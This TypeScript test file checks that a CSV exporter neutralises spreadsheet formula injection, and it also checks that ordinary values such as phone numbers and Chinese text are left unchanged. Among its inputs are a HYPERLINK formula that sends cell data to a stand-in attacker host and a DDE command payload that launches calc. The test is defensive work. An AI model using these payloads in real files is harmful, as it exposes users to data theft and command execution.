import assert from 'node:assert/strict';
import { describe, it } from 'node:test';
import { parse } from 'csv-parse/sync';
import { csvText, type CsvValue } from '../src/export/csv.ts';

async function csvOf(rows: CsvValue[][]): Promise<string> {
  async function* pages() {
    yield rows;
  }
  let text = '';
  for await (const part of csvText(['value'], pages())) text += part;
  return text;
}

/** The cell as a spreadsheet program reads it back from the file. */
async function cellOf(value: CsvValue): Promise<string> {
  const rows = parse(await csvOf([[value]]), { bom: true }) as string[][];
  return rows[1]?.[0] ?? '';
}

describe('CSV cells a spreadsheet would run as formulas', () => {
  for (const [label, value, written] of [
    [
      'a formula that sends the sheet away',
      '=HYPERLINK("http://evil.example/?x="&A1,"click")',
      `'=HYPERLINK("http://evil.example/?x="&A1,"click")`,
    ],
    ['a leading +', '+1+cmd|" /C calc"!A0', `'+1+cmd|" /C calc"!A0`],
    ['a leading -', '-2+3', "'-2+3"],
    ['a leading @', '@SUM(1,2)', "'@SUM(1,2)"],
    ['a leading tab', '\t=1', "'\t=1"],
    ['a leading carriage return', '\r=1', "'\r=1"],
    ['a full-width =', '＝1+1', "'＝1+1"],
    ['a lone +', '+', "'+"],
    ['a number after a space', '+86 138 0013 8000', "'+86 138 0013 8000"],
  ] as const) {
    it(`${label} gets a leading '`, async () => assert.equal(await cellOf(value), written));
  }

  for (const [label, value, written] of [
    ['a phone number with +', '+8613800138000', '+8613800138000'],
    ['a phone number', '13800138000', '13800138000'],
    ['a negative number', -5, '-5'],
    ['a formula character inside the text', '余额 = 100 - 20 @银行', '余额 = 100 - 20 @银行'],
    ['a message with quotes and lines', '他说："好的"\r\n再见', '他说："好的"\r\n再见'],
    ['an absent value', null, ''],
  ] as const) {
    it(`${label} stays as it is`, async () => assert.equal(await cellOf(value), written));
  }

  it('quotes what holds a separator, also once guarded', async () => {
    assert.equal(await csvOf([['=1,2', '\r']]), '\uFEFFvalue\r\n"\'=1,2","\'\r"\r\n');
  });
});
